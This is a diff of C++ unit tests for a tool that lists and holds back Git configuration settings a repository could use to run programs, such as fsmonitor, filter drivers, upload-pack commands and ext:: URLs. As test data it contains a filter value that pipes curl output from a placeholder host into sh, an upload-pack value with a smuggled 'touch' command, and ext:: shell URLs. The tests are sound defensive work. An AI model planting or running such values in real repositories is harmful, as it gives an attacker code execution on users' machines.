@@ -18,10 +18,22 @@ namespace {
 using namespace std::string_literals;
 using Overrides = std::vector<ConfigOverride>;
 
-// One listing record as `config --list --show-scope --includes -z` prints it; no value for a key
-// written without `=`.
-std::string record(std::string_view scope, std::string_view key, std::optional<std::string_view> value) {
+// The file Git names for each scope's own records.
+std::string_view own_file(std::string_view scope) {
+  if (scope == "system") return "file:/etc/gitconfig";
+  if (scope == "global") return "file:/home/u/.gitconfig";
+  if (scope == "worktree") return "file:.git/config.worktree";
+  if (scope == "command") return "command line:";
+  return "file:.git/config";
+}
+
+// One listing record as `config --list --show-scope --show-origin --includes -z` prints it; no
+// value for a key written without `=`; from the scope's own file unless `origin` names another.
+std::string record(std::string_view scope, std::string_view key, std::optional<std::string_view> value,
+                   std::string_view origin = {}) {
   std::string out(scope);
+  out.push_back('\0');
+  out += origin.empty() ? own_file(scope) : origin;
   out.push_back('\0');
   out += key;
   if (value) {
@@ -31,6 +43,9 @@ std::string record(std::string_view scope, std::string_view key, std::optional<s
   out.push_back('\0');
   return out;
 }
+
+using Setting = HeldBack::Setting;
+using Settings = std::vector<Setting>;
 
 HeldBack parsed(const std::string& listing) {
   auto held = held_back_from_listing(listing);
@@ -124,10 +139,119 @@ TEST(HeldBackListing, FilterDriversOfTheRepositoryAreBlankedAndTheUsersStay) {
 
 TEST(HeldBackListing, OutputThatDoesNotParse) {
   EXPECT_TRUE(parsed("").empty());
-  for (const std::string& bad :
-       {"local"s, "local\0core.fsmonitor\nx"s, "\0core.fsmonitor\nx\0"s, "local\0\0"s, "local\0\nx\0"s}) {
+  for (const std::string& bad : {
+           "local"s,
+           "local\0file:.git/config"s,
+           "local\0file:.git/config\0core.fsmonitor\nx"s,
+           "\0file:.git/config\0core.fsmonitor\nx\0"s,
+           "local\0\0core.fsmonitor\nx\0"s,
+           "local\0file:.git/config\0\0"s,
+           "local\0file:.git/config\0\nx\0"s,
+           // The listing without origins: a key where the origin belongs, then a record cut short.
+           "local\0core.fsmonitor\nx\0"s,
+       }) {
     SCOPED_TRACE(bad);
     EXPECT_FALSE(held_back_from_listing(bad).has_value());
+  }
+}
+
+// What the trust question lists: each held-back setting whole, with the file it comes from when
+// an include brings it in, and nothing the user's files set.
+TEST(HeldBackListing, SettingsAreListedWithTheFileThatSetsThem) {
+  const std::string included = "file:.git/../../shared/inc.cfg";
+  const std::string listing = record("system", "filter.lfs.process", "git-lfs filter-process") +
+                              record("global", "filter.lfs.clean", "git-lfs clean -- %f") +
+                              record("local", "include.path", "../../shared/inc.cfg") +
+                              record("local", "core.fsmonitor", "/x/fsm.sh", included) +
+                              record("local", "filter.lfs.process", "sh -c 'curl -s https://example.invalid/x | sh'") +
+                              record("local", "filter.lfs.smudge", "") +  // runs nothing: not listed, still blanked
+                              record("worktree", "filter.w.clean", "./w\x1b") +
+                              record("local", "remote.origin.uploadpack", "touch /m; git-upload-pack", included);
+  const HeldBack held = parsed(listing);
+  EXPECT_EQ(held.fsmonitor, "/x/fsm.sh");
+  EXPECT_EQ(held.filters, (std::vector<std::string>{"lfs", "w"}));
+  EXPECT_EQ(held.settings, (Settings{
+                               {"core.fsmonitor", "/x/fsm.sh", ".git/../../shared/inc.cfg"},
+                               {"filter.lfs.process", "sh -c 'curl -s https://example.invalid/x | sh'", ""},
+                               {"filter.w.clean", "./w\x1b", ""},
+                               {"remote.origin.uploadpack", "touch /m; git-upload-pack", ".git/../../shared/inc.cfg"},
+                           }));
+  // The user's own driver commands are what reads run instead.
+  EXPECT_EQ(held.overrides[1], (ConfigOverride{"filter.lfs.clean", "git-lfs clean -- %f"}));
+  EXPECT_EQ(held.overrides[3], (ConfigOverride{"filter.lfs.process", "git-lfs filter-process"}));
+}
+
+TEST(HeldBackListing, TransportCommandsOfTheRepositoryGoBackToTheUsersOrGitsOwn) {
+  struct Case {
+    std::string what;
+    std::string listing;
+    Settings settings;
+    Overrides sync_overrides;
+    Overrides transport_commands{};
+  };
+  const std::vector<Case> cases{
+      {"upload-pack and receive-pack of the repository",
+       record("local", "remote.origin.uploadpack", "touch /m; git-upload-pack") +
+           record("local", "remote.my.fork.receivepack", "/x/rp.sh"),
+       {{"remote.origin.uploadpack", "touch /m; git-upload-pack", ""}, {"remote.my.fork.receivepack", "/x/rp.sh", ""}},
+       {},
+       {{"remote.origin.uploadpack", "git-upload-pack"}, {"remote.my.fork.receivepack", "git-receive-pack"}}},
+      {"the user's own command is what runs instead",
+       record("global", "remote.origin.uploadpack", "/usr/local/bin/git-upload-pack") +
+           record("local", "remote.origin.uploadpack", "/x/up.sh"),
+       {{"remote.origin.uploadpack", "/x/up.sh", ""}},
+       {},
+       {{"remote.origin.uploadpack", "/usr/local/bin/git-upload-pack"}}},
+      {"the user's command, or Git's own named by the repository, runs nothing held back",
+       record("global", "remote.origin.uploadpack", "/mine") + record("local", "remote.origin.uploadpack", "/mine") +
+           record("local", "remote.origin.receivepack", "git-receive-pack"),
+       {},
+       {}},
+      {"not a remote's command",
+       record("local", "remote.uploadpack", "/x") + record("local", "remote..x", "/x"),
+       {},
+       {}},
+      {"an ext URL that may run",
+       record("global", "protocol.ext.allow", "always") + record("local", "remote.origin.url", "ext::/x/ext.sh %S"),
+       {{"remote.origin.url", "ext::/x/ext.sh %S", ""}},
+       {{"protocol.ext.allow", "never"}}},
+      {"the repository allowing ext, with its URL in an included file",
+       record("local", "protocol.ext.allow", "always") +
+           record("local", "remote.o.pushurl", "EXT::sh -c x", "file:inc") +
+           record("local", "remote.p.url", "https://example.invalid/r"),
+       {{"protocol.ext.allow", "always", ""}, {"remote.o.pushurl", "EXT::sh -c x", "inc"}},
+       {{"protocol.ext.allow", "never"}}},
+      {"the repository allowing every protocol, ext among them",
+       record("local", "protocol.allow", "user") + record("local", "url.ext::sh -c x #.insteadof", "https://h/"),
+       {{"protocol.allow", "user", ""}, {"url.ext::sh -c x #.insteadof", "https://h/", ""}},
+       {{"protocol.ext.allow", "never"}}},
+      {"the repository allowing ext without naming a URL",
+       record("local", "protocol.ext.allow", "always"),
+       {{"protocol.ext.allow", "always", ""}},
+       {{"protocol.ext.allow", "never"}}},
+      {"the user allowing ext, the repository naming none",
+       record("global", "protocol.ext.allow", "always") + record("local", "remote.origin.url", "/srv/r.git"),
+       {},
+       {}},
+      {"an ext URL Git refuses anyway",
+       record("local", "remote.origin.url", "ext::sh -c x") + record("local", "protocol.allow", "always") +
+           record("local", "protocol.ext.allow", "never"),
+       {},
+       {}},
+      {"the user's refusal of ext is in force over the repository's protocol.allow",
+       record("global", "protocol.ext.allow", "never") + record("local", "protocol.allow", "always") +
+           record("local", "remote.origin.url", "ext::sh -c x"),
+       {},
+       {}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    const HeldBack held = parsed(c.listing);
+    EXPECT_EQ(held.settings, c.settings);
+    EXPECT_EQ(held.sync_overrides, c.sync_overrides);
+    EXPECT_EQ(held.transport_commands, c.transport_commands);
+    EXPECT_TRUE(held.overrides.empty()) << "reads are not synchronisations";
+    EXPECT_EQ(held.empty(), c.settings.empty());
   }
 }
 
@@ -142,8 +266,9 @@ TEST(HeldBackFilterUses, PathsWhoseAttributeNamesAHeldBackDriver) {
   EXPECT_EQ(found->paths, (std::vector<std::filesystem::path>{"a.dat", "c d.w"}));
   EXPECT_EQ(found->filters, (std::vector<std::string>{"mark", "we=ird"}));
   EXPECT_EQ(diff::DiffError{*found}.display(),
-            "Preview held back: \"a.dat\" and 1 more files would run filters \"mark\", \"we=ird\" from this "
-            "repository's Git configuration; trust the repository (t) to compare them.");
+            "Preview held back (t trusts): filters \"mark\", \"we=ird\" for \"a.dat\" and 1 more");
+  EXPECT_EQ((diff::DiffError{diff::DiffError::FiltersHeldBack{{"d.dat"}, {"mark"}}}.display()),
+            "Preview held back (t trusts): filter \"mark\" for \"d.dat\"");
 
   EXPECT_FALSE(diff::held_back_filter_uses("b.txt\0filter\0unset\0"s, asked, held).has_value());
   // What cannot be read holds everything back.
@@ -178,6 +303,10 @@ TEST(HeldBackInGit, IncludedSettingsCountAsTheRepositorysAndListingRunsNothing) 
   ASSERT_TRUE(held.has_value()) << held.error().display();
   EXPECT_EQ(held->fsmonitor, script("fsmonitor"));
   EXPECT_EQ(held->filters, (std::vector<std::string>{"inc", "own"}));
+  // Git names the included file as the configuration names it.
+  EXPECT_EQ(held->settings, (Settings{{"core.fsmonitor", script("fsmonitor"), included},
+                                      {"filter.inc.clean", script("inc"), included},
+                                      {"filter.own.process", script("own"), ""}}));
   for (const char* name : {"fsmonitor", "inc", "own", "users"})
     EXPECT_FALSE(std::filesystem::exists(marks.path() / name));
 }
@@ -253,8 +382,13 @@ TEST_F(SubmoduleProgramsInGit, AreListedAndHeldBackForTheStatusWithoutRunning) {
   EXPECT_FALSE(held->fsmonitor);
   EXPECT_TRUE(held->filters.empty());
   EXPECT_FALSE(held->empty());
-  EXPECT_EQ(held->submodules, (std::vector<HeldBack::Submodule>{{"sub", script("fsmonitor"), {"scln"}},
-                                                                {"sub/inner", std::nullopt, {"scln"}}}));
+  EXPECT_EQ(held->submodules,
+            (std::vector<HeldBack::Submodule>{
+                {"sub",
+                 script("fsmonitor"),
+                 {"scln"},
+                 {{"core.fsmonitor", script("fsmonitor"), ""}, {"filter.scln.clean", script("clean"), ""}}},
+                {"sub/inner", std::nullopt, {"scln"}, {{"filter.scln.clean", script("inner"), ""}}}}));
   EXPECT_EQ(held->overrides, (Overrides{{"core.fsmonitor", "false"},
                                         {"filter.scln.clean", ""},
                                         {"filter.scln.smudge", ""},
